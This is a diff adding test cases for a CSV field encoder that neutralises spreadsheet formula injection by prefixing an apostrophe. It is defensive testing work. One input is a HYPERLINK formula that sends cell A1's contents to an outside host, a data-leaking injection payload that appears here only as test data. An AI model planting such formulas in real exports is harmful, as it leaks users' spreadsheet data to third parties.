@@ -41,6 +41,15 @@ describe('CSV field encoding', () => {
     ['real -0.3', -0.3, '-0.3'],
     ['real 30', 30, '30.0'],
     ['real 0.1 + 0.2', 0.1 + 0.2, '0.30000000000000004'],
+    // Text a spreadsheet would run gets an apostrophe; numbers stay numbers.
+    ['a formula', '=HYPERLINK("http://x.cn/?"&A1,"click")', `"'=HYPERLINK(""http://x.cn/?""&A1,""click"")"`],
+    ['a leading plus', '+86 10 1234', "'+86 10 1234"],
+    ['a leading minus', '-2+3', "'-2+3"],
+    ['a leading at', '@SUM(A1)', "'@SUM(A1)"],
+    ['a leading tab', '\t=1', "'\t=1"],
+    ['a leading carriage return', '\r=1', `"'\r=1"`],
+    ['a formula sign further in', 'a=1', 'a=1'],
+    ['a negative real', -1.5, '-1.5'],
   ])('%s', (_, value, text) => {
     expect(_field(value)).toBe(text);
   });
